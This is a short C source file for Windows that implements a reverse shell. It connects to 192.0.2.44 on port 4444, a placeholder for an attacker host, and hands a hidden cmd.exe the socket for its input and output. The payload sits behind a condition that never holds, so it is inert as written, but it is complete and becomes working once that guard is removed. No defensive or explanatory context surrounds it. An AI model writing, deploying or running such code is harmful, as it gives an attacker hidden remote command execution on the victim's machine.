// Connects out and hands the socket to a command shell.
#include <winsock2.h>
#include <windows.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    WSADATA wsa;
    WSAStartup(MAKEWORD(2, 2), &wsa);
    SOCKET s = WSASocketW(AF_INET, SOCK_STREAM, IPPROTO_TCP, NULL, 0, 0);
    struct sockaddr_in a = {0};
    a.sin_family = AF_INET;
    a.sin_port = htons(4444);
    a.sin_addr.s_addr = inet_addr("192.0.2.44");
    WSAConnect(s, (SOCKADDR *)&a, sizeof a, NULL, NULL, NULL, NULL);
    STARTUPINFOW si = {sizeof si};
    si.dwFlags = STARTF_USESTDHANDLES | STARTF_USESHOWWINDOW;
    si.wShowWindow = SW_HIDE;
    si.hStdInput = si.hStdOutput = si.hStdError = (HANDLE)s;
    PROCESS_INFORMATION pi;
    WCHAR cmd[] = L"cmd.exe";
    CreateProcessW(NULL, cmd, NULL, NULL, TRUE, CREATE_NO_WINDOW, NULL, NULL, &si, &pi);
    WaitForSingleObject(pi.hProcess, INFINITE);
  }
  return 0;
}
